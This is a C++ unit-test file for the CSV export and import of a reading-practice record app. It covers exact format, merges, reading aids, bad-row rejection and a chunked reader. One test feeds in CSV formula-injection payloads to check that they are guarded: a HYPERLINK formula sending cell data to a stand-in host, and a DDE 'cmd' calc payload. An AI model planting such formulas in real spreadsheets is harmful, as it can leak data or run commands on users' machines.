// The CSV format and imports: exact bytes, round trip with odd names, merging twice, bad rows.
#include <gtest/gtest.h>

#include "fixture.h"
#include "record/exchange.h"

namespace {

// Every export starts with the UTF-8 byte order mark, then csvHeader and CRLF, even when it holds
// no row.
const std::string header = std::string("\xEF\xBB\xBF") + csvHeader + "\r\n";
// The first line of an export made before the reading aids were kept.
const std::string olderHeader =
    "\xEF\xBB\xBFlearner;series;started;mode;exposure_ms;syllables;source;item;text;reading_ms;correct;shown_ms\r\n";

// Fields are split by semicolons, rows end in CRLF, and a field holding a semicolon, quote or line
// break is quoted with its quotes doubled, while its inner LF stays bare.
TEST(RecordCsv, ExportWritesTheExactFormat) {
  TempFolder dir;
  Record r;
  recordOpen(r, dir.file("suivi.sqlite"));
  // The name holds quotes and a semicolon, so each of its rows starts with a quoted cell whose
  // inner quotes are doubled.
  long long lea = recordAddLearner(r, "Léa \"la grande\"; CP");
  SeriesSetup setup;
  setup.mode = 2;
  setup.exposureMs = 1500;
  setup.syllables = 3;
  setup.letterSpacing = 2;
  setup.syllableColours = true;
  setup.itemFont = "opendyslexic";
  // Mode 2 is written as "syllabe par syllabe", and a series not from a list gets "logatomes" as
  // its source cell.
  long long s = recordBeginSeries(r, lea, setup);
  recordWriteItem(r, s, RecordItem{1, "pa;to", "", 1234, true, 0, 0, 1500});
  recordWriteItem(r, s, RecordItem{2, "il dit \"oui\"\nvite", "", 2000, false, 0, 0, -1});
  RecordSeries series = recordSeriesById(r, s);
  // After shown_ms come the letter spacing 2, the colours flag 1, the font and two empty cells, 17
  // cells in all; the item shown without a time (-1) gets an empty shown_ms cell.
  std::string expected = header +
      "\"Léa \"\"la grande\"\"; CP\";" + series.uuid + ";" + series.started +
      ";syllabe par syllabe;1500;3;logatomes;1;\"pa;to\";1234;1;1500;2;1;opendyslexic;;\r\n" +
      "\"Léa \"\"la grande\"\"; CP\";" + series.uuid + ";" + series.started +
      ";syllabe par syllabe;1500;3;logatomes;2;\"il dit \"\"oui\"\"\nvite\";2000;0;;2;1;opendyslexic;;\r\n";
  EXPECT_EQ(exportedCsv(r), expected);
  // A learner id that has no series gives the header alone.
  EXPECT_EQ(exportedCsv(r, 9999), header);
  recordClose(r);
}

TEST(RecordCsv, RoundTripWithOddNamesAndImportingTwiceAddsNothing) {
  TempFolder dir;
  Record a, b;
  recordOpen(a, dir.file("a.sqlite"));
  recordOpen(b, dir.file("b.sqlite"));
  // "Inès" typed decomposed; "sans nom", the series of no learner.
  const std::string names[] = {"Zoé \"Z\"", "Tom; Léo", "Ine\xCC\x80s", std::string(200, 'n'), "sans nom"};
  for (const std::string& name : names) {
    // The unnamed learner's series go through recordUnnamedLearner rather than a learner created
    // under that name.
    long long id = name == unnamedLearnerName ? recordUnnamedLearner(a) : recordLearnerNamed(a, name);
    // Each name gets a two-item pseudo-word series and a one-item list series whose name needs
    // quoting, so five names give 10 series and 15 items.
    addSeries(a, id, 1, "logatomes", "pato:1000:1|chori:2000:0");
    addSeries(a, id, 7, "mes mots; \"CP\".txt", "le chat:1500:1");
  }
  std::string csv = exportedCsv(a);
  ImportReport first = recordImportCsv(b, csv);
  EXPECT_TRUE(first.readable) << first.problem;
  EXPECT_TRUE(first.refused.empty());
  EXPECT_EQ(first.seriesAdded, 10);
  EXPECT_EQ(first.itemsAdded, 15);
  // A byte-equal re-export shows that the import kept each series' uuid, start and figures, not
  // just its items.
  EXPECT_EQ(exportedCsv(b), csv);  // the same learners, series ids, items and figures
  for (const std::string& name : names) EXPECT_NE(recordFindLearner(b, name), 0) << name;

  // The series are matched by their identity, so a second import of the same text adds and refuses
  // nothing.
  ImportReport again = recordImportCsv(b, csv);
  EXPECT_EQ(again.seriesAdded, 0);
  EXPECT_EQ(again.itemsAdded, 0);
  EXPECT_TRUE(again.refused.empty());
  // Another machine's record merges the same way.
  recordClose(a);
  ImportReport fromFile = recordImportFile(b, dir.file("a.sqlite"));
  EXPECT_TRUE(fromFile.readable) << fromFile.problem;
  // rowsRead counts all 15 item rows in the other record's file even though every one is already
  // present, so itemsAdded stays 0.
  EXPECT_EQ(fromFile.rowsRead, 15);
  EXPECT_EQ(fromFile.itemsAdded, 0);
  EXPECT_EQ(exportedCsv(b), csv);
  // Both merges leave a record in which recordCheck finds nothing.
  EXPECT_TRUE(recordCheck(b).empty());
  recordClose(b);
}

TEST(RecordCsv, ARecordFileMergesItsSeriesWithTheirSetUp) {
  TempFolder dir;
  Record a, b;
  recordOpen(a, dir.file("a.sqlite"));
  recordOpen(b, dir.file("b.sqlite"));
  // The list series has two items whose times sum to 900 + 1100 = 2000 ms, the total checked after
  // the merge.
  addSeries(a, recordAddLearner(a, "Léa"), 3, "animaux.txt", "chat:900:1|loup:1100:0");
  addSeries(b, recordAddLearner(b, "Tom"), 1, "logatomes", "pato:1000:1");
  recordClose(a);
  ImportReport report = recordImportFile(b, dir.file("a.sqlite"));
  EXPECT_EQ(report.seriesAdded, 1);
  EXPECT_EQ(report.itemsAdded, 2);
  std::vector<RecordSeries> lea = recordSeriesOf(b, recordFindLearner(b, "Léa"));
  ASSERT_EQ(lea.size(), 1u);
  EXPECT_EQ(lea[0].setup.listName, "animaux.txt");
  EXPECT_EQ(lea[0].results.totalReadingMs, 2000);
  EXPECT_EQ(recordImportFile(b, dir.file("a.sqlite")).itemsAdded, 0);
  // A file with the 16-byte SQLite header followed by 2000 zero bytes, and a file that does not
  // exist, both come back unreadable.
  writeBytes(dir.file("other.sqlite"), std::string("SQLite format 3\0", 16) + std::string(2000, '\0'));
  EXPECT_FALSE(recordImportFile(b, dir.file("other.sqlite")).readable);
  EXPECT_FALSE(recordImportFile(b, dir.file("missing.csv")).readable);
  recordClose(b);
}

TEST(RecordCsv, TheAidsOfEachSeriesCrossBothWaysAndAnOlderFileImportsWithout) {
  TempFolder dir;
  Record a, b;
  recordOpen(a, dir.file("a.sqlite"));
  recordOpen(b, dir.file("b.sqlite"));
  long long lea = recordAddLearner(a, "Léa");
  struct Aids {
    int spacing;
    bool colours;
    const char* font;
  };
  // Each aid takes a different value in each of the three series, so a mix-up between series would
  // show.
  const Aids chosen[] = {{2, true, "opendyslexic"}, {1, false, "liberation"}, {0, true, "andika"}};
  for (const Aids& aids : chosen) {
    SeriesSetup setup;
    setup.letterSpacing = aids.spacing;
    setup.syllableColours = aids.colours;
    setup.itemFont = aids.font;
    // Each series gets one item, because a series that holds no item is left out of lists and
    // figures.
    recordWriteItem(a, recordBeginSeries(a, lea, setup), RecordItem{1, "lapin", "", 900, true, 0, 0, -1});
  }
  // Series are compared to chosen by position, so they must come back in the order they were
  // written.
  auto expectAids = [&](Record& r, const char* how) {
    std::vector<RecordSeries> series = recordSeriesOf(r, recordFindLearner(r, "Léa"));
    ASSERT_EQ(series.size(), 3u) << how;
    for (size_t i = 0; i < 3; i++) {
      EXPECT_EQ(series[i].setup.letterSpacing, chosen[i].spacing) << how << " " << i;
      EXPECT_EQ(series[i].setup.syllableColours, chosen[i].colours) << how << " " << i;
      EXPECT_EQ(series[i].setup.itemFont, chosen[i].font) << how << " " << i;
    }
  };
  std::string csv = exportedCsv(a);
  ImportReport report = recordImportCsv(b, csv);
  ASSERT_TRUE(report.readable) << report.problem;
  EXPECT_TRUE(report.refused.empty());
  expectAids(b, "CSV");
  EXPECT_EQ(exportedCsv(b), csv);
  // The learner gets them back from the imported series.
  SeriesSetup last;
  // The last set-up is that of the last series, which used chosen[2]'s font.
  ASSERT_TRUE(recordLastSetup(b, recordFindLearner(b, "Léa"), last));
  EXPECT_EQ(last.itemFont, chosen[2].font);
  recordClose(a);
  Record c;
  recordOpen(c, dir.file("c.sqlite"));
  // A fresh record imports the closed record's file directly, so the aids are checked through the
  // file path as well as through CSV.
  EXPECT_EQ(recordImportFile(c, dir.file("a.sqlite")).seriesAdded, 3);
  expectAids(c, "record file");
  recordClose(c);

  // An export older than the aids: its series read with none.
  ImportReport older = recordImportCsv(
      b, olderHeader + "Tom;t1;2026-10-02T10:00:00;lecture flash;1500;2;logatomes;1;pato;900;1;\r\n");
  // A 12-column row from the older header imports with the default aids: spacing 0, no colours and
  // the "andika" font.
  ASSERT_TRUE(older.readable) << older.problem;
  EXPECT_EQ(older.itemsAdded, 1);
  EXPECT_TRUE(older.refused.empty());
  std::vector<RecordSeries> tom = recordSeriesOf(b, recordFindLearner(b, "Tom"));
  ASSERT_EQ(tom.size(), 1u);
  EXPECT_EQ(tom[0].setup.letterSpacing, 0);
  EXPECT_FALSE(tom[0].setup.syllableColours);
  EXPECT_EQ(tom[0].setup.itemFont, "andika");

  // Aids that no board has are refused with their line, and so is a row that lacks them.
  const std::string row = "Zoé;z1;2026-10-05T09:00:00;lecture flash;1500;2;logatomes;";
  std::string bad = header +
      row + "1;pato;900;1;;3;0;andika;;\r\n" +         // line 2: no spacing step 3
      row + "2;pato;900;1;;1;oui;andika;;\r\n" +       // 3: colours neither 1 nor 0
      row + "3;pato;900;1;;1;1;Comic Sans;;\r\n" +     // 4: no such face
      row + "4;pato;900;1;\r\n" +                      // 5: the older row's columns
      row + "5;pato;900;1;;1;1;liberation;;\r\n";      // 6: good
  ImportReport refused = recordImportCsv(b, bad);
  ASSERT_TRUE(refused.readable) << refused.problem;
  EXPECT_EQ(refused.itemsAdded, 1);
  ASSERT_EQ(refused.refused.size(), 4u);
  for (size_t i = 0; i < 4; i++) EXPECT_EQ(std::atoll(refused.refused[i].c_str() + 6), (long long)i + 2);
  EXPECT_NE(refused.refused[2].find("Comic Sans"), std::string::npos);
  // The row of the older width is refused with both counts named, 12 cells against the 17 this
  // header has.
  EXPECT_NE(refused.refused[3].find("12 colonnes au lieu de 17"), std::string::npos);
  recordClose(b);
}

TEST(RecordCsv, BadRowsAreRefusedWithTheirLineAndGoodRowsKept) {
  TempFolder dir;
  Record r;
  recordOpen(r, dir.file("suivi.sqlite"));
  const std::string good = "Léa;s1;2026-12-13T14:05:09;lecture flash;2000;2;logatomes;";
  // Under the older header a row has 12 cells; the comments give the physical line on which each
  // row starts.
  std::string csv = olderHeader +
      good + "1;pato;1000;1;\r\n" +                                       // line 2: good
      "Léa;s1;2026-12-13T14:05:09;lecture flash;2000;2\r\n" +              // 3: 6 columns
      good + "2;chori;vite;1;\r\n" +                                      // 4: not a number
      "Léa;s1;2026-12-13T14:05:09;mode turbo;2000;2;logatomes;3;x;5;1;\r\n" +  // 5: unknown mode
      good + "4;\"sur\r\ndeux lignes\";1500;0;1400\r\n" +                 // 6-7: good
      good + "5;lira;1200;2;\r\n" +                                       // 8: correct is 2
      "Léa;s1;13/12/2026;lecture flash;2000;2;logatomes;6;x;5;1;\r\n" +   // 9: date
      "  ;s2;2026-12-13T14:05:09;lecture flash;2000;2;logatomes;1;x;5;1;\r\n" +  // 10: blank learner
      "Tom;s1;2026-12-13T14:05:09;lecture flash;2000;2;logatomes;7;x;5;1;\r\n" +  // 11: s1 is Léa's
      good + "8;muro;900;0;-3\r\n";                                       // 12: negative shown_ms
  ImportReport report = recordImportCsv(r, csv);
  ASSERT_TRUE(report.readable) << report.problem;
  EXPECT_EQ(report.rowsRead, 10);
  EXPECT_EQ(report.itemsAdded, 2);
  std::vector<long long> lines;
  for (const std::string& why : report.refused) lines.push_back(std::atoll(why.c_str() + 6));
  EXPECT_EQ(lines, (std::vector<long long>{3, 4, 5, 8, 9, 10, 11, 12}));
  EXPECT_NE(report.refused[2].find("mode turbo"), std::string::npos);
  std::vector<RecordSeries> s = recordSeriesOf(r, recordFindLearner(r, "Léa"));
  ASSERT_EQ(s.size(), 1u);
  std::vector<RecordItem> items = recordItemsOf(r, s[0].id);
  ASSERT_EQ(items.size(), 2u);
  // The second item kept is item 4, whose quoted CRLF stays inside the text; the first item's
  // empty shown_ms comes back as -1.
  EXPECT_EQ(items[1].text, "sur\r\ndeux lignes");
  EXPECT_EQ(items[1].shownMs, 1400);
  EXPECT_EQ(items[0].shownMs, -1);

  // A file that is not ours at all is refused whole.
  for (const std::string& bad : {std::string("nom;prénom\r\na;b\r\n"), std::string("\"jamais fermé;1\r\n"),
                                 std::string()}) {
    ImportReport none = recordImportCsv(r, bad);
    EXPECT_FALSE(none.readable);
    EXPECT_FALSE(none.problem.empty());
  }
  // A quote never closed: what comes before it is kept, the rest is not read and said so.
  ImportReport cut = recordImportCsv(r, olderHeader + "Tom;t9;2026-12-13T14:05:09;lecture flash;2000;2;logatomes;1;a;900;1;\r\n" +
                                            "Tom;t9;2026-12-13T14:05:09;lecture flash;2000;2;logatomes;2;\"b;900;1;\r\n" +
                                            "Tom;t9;2026-12-13T14:05:09;lecture flash;2000;2;logatomes;3;c;900;1;\r\n");
  // The first row is kept; the second row's open quote takes in the rest of the file, so the third
  // row is never read and the import stays readable with the cut named.
  EXPECT_TRUE(cut.readable);
  EXPECT_EQ(cut.itemsAdded, 1);
  EXPECT_EQ(cut.problem, "ligne 3 : guillemet jamais fermé ; la suite du fichier n'est pas lue");
  recordClose(r);
}

// Cells a spreadsheet would run as formulas go out behind an apostrophe and come
// back exactly; the numeric columns stay bare numbers.
TEST(RecordCsv, FormulaCellsAreGuardedAndComeBackExactly) {
  TempFolder dir;
  Record a, b;
  recordOpen(a, dir.file("a.sqlite"));
  recordOpen(b, dir.file("b.sqlite"));
  // The name starts with "=" and holds quotes and a semicolon, so it goes out guarded by an
  // apostrophe and then quoted with doubled quotes.
  const std::string name = "=HYPERLINK(\"http://exemple.invalid/?\"&A1;\"y\")";
  // Each text starts with a character the guard covers, or already starts with an apostrophe, so
  // the return trip must tell them apart.
  const std::string texts[] = {"+cmd|' /C calc'!A0", "@SUM(1)", "-2+3", "\tonglet", "\rretour", "'=déjà gardé",
                               "'", "''", "l'ami", "=", "chat"};
  long long learner = recordAddLearner(a, name);
  SeriesSetup setup;
  setup.fromList = true;
  setup.listName = "@liste.txt";
  long long s = recordBeginSeries(a, learner, setup);
  int n = 0;
  // Items are numbered 1 to 11, with reading times 1001 to 1011 and even numbers marked correct.
  for (const std::string& text : texts) recordWriteItem(a, s, RecordItem{++n, text, "", 1000 + n, n % 2 == 0, 0, 0, -1});
  std::string csv = exportedCsv(a);
  EXPECT_NE(csv.find("\"'=HYPERLINK(\"\"http://exemple.invalid/?\"\"&A1;\"\"y\"\")\";"), std::string::npos) << csv;
  // "-2+3" is item 3, so its row reads "'-2+3", 1003 and 0, with the empty shown cell after them:
  // only the text is guarded.
  EXPECT_NE(csv.find(";'-2+3;1003;0;;"), std::string::npos) << csv;
  // The export is read back from the pending string alone, without a file.
  CsvReader reader;
  reader.pending = csv;
  CsvRow row;
  ASSERT_EQ(csvNextRow(reader, row), CSV_ROW);  // the header
  int rows = 0;
  while (csvNextRow(reader, row) == CSV_ROW) {
    rows++;
    for (const std::string& field : row.fields)
      EXPECT_TRUE(field.empty() || std::string_view("=+-@\t\r").find(field[0]) == std::string_view::npos) << field;
    // Cell 9 is reading_ms, which stays a bare number: row k holds 1000 + k.
    EXPECT_EQ(row.fields[9], std::to_string(1000 + rows));
  }
  EXPECT_EQ(rows, n);

  ImportReport report = recordImportCsv(b, csv);
  ASSERT_TRUE(report.readable) << report.problem;
  EXPECT_TRUE(report.refused.empty()) << report.refused[0];
  std::vector<RecordSeries> back = recordSeriesOf(b, recordFindLearner(b, name));
  ASSERT_EQ(back.size(), 1u);
  EXPECT_EQ(back[0].setup.listName, "@liste.txt");
  std::vector<RecordItem> items = recordItemsOf(b, back[0].id);
  ASSERT_EQ(items.size(), std::size(texts));
  // Each text comes back exactly, those starting with an apostrophe included.
  for (size_t i = 0; i < items.size(); i++) EXPECT_EQ(items[i].text, texts[i]);
  EXPECT_EQ(exportedCsv(b), csv);
  // A cell typed by hand that only starts with an apostrophe keeps it.
  EXPECT_EQ(csvUnguarded("'bonjour"), "'bonjour");
  EXPECT_EQ(csvUnguarded("''"), "'");
  recordClose(a);
  recordClose(b);
}

// The same rows whatever size the file's reads have, a row over 64 KiB skipped
// whole with its quotes and line breaks, and the line numbers right after it.
TEST(RecordCsv, TheReaderGivesTheSameRowsWhateverTheReadSize) {
  // The input holds a BOM, quoted cells with semicolons and doubled quotes, a blank line, a cell
  // spanning an LF, bare quotes inside an unquoted cell, a row longer than csvMaxRowBytes, an
  // LF-only ending, and a last row with a lone CR and no line end.
  const std::string input = std::string("\xEF\xBB\xBF") + "a;\"b;\"\"c\"\"\"\r\n" + "\r\n" +
                            "\"deux\nlignes\";x\"y\"z\r\n" + "\"" + std::string(csvMaxRowBytes, 'x') + "\n\";fin\r\n" +
                            "après;1\n" + "cr\rseul;";
  struct Expected {
    CsvRead read;
    long long line;
    std::vector<std::string> fields;
  };
  const std::vector<Expected> expected = {{CSV_ROW, 1, {"a", "b;\"c\""}},
                                          {CSV_ROW, 3, {"deux\nlignes", "x\"y\"z"}},
                                          {CSV_TOO_LONG, 5, {}},
                                          {CSV_ROW, 7, {"après", "1"}},
                                          {CSV_ROW, 8, {"cr\rseul", ""}},
                                          {CSV_END, 8, {}}};
  // Size 0 reads from the pending string; the other sizes read the same bytes through fmemopen, so
  // rows and quotes are cut at different points between reads.
  for (size_t chunk : {0, 1, 2, 3, 7, 65536}) {
    CsvReader reader;
    FILE* file = nullptr;
    if (chunk == 0) {
      reader.pending = input;
    } else {
      file = fmemopen((void*)input.data(), input.size(), "rb");
      reader.in = file;
      reader.chunkBytes = chunk;
    }
    CsvRow row;
    for (const Expected& e : expected) {
      CsvRead got = csvNextRow(reader, row);
      EXPECT_EQ(got, e.read) << "reads of " << chunk << ", line " << e.line;
      // END carries no row, so its line and cells are not checked.
      if (got == CSV_END) break;
      EXPECT_EQ(row.line, e.line) << "reads of " << chunk;
      EXPECT_EQ(row.fields, e.fields) << "reads of " << chunk << ", line " << e.line;
    }
    if (file) fclose(file);
  }
}

}  // namespace
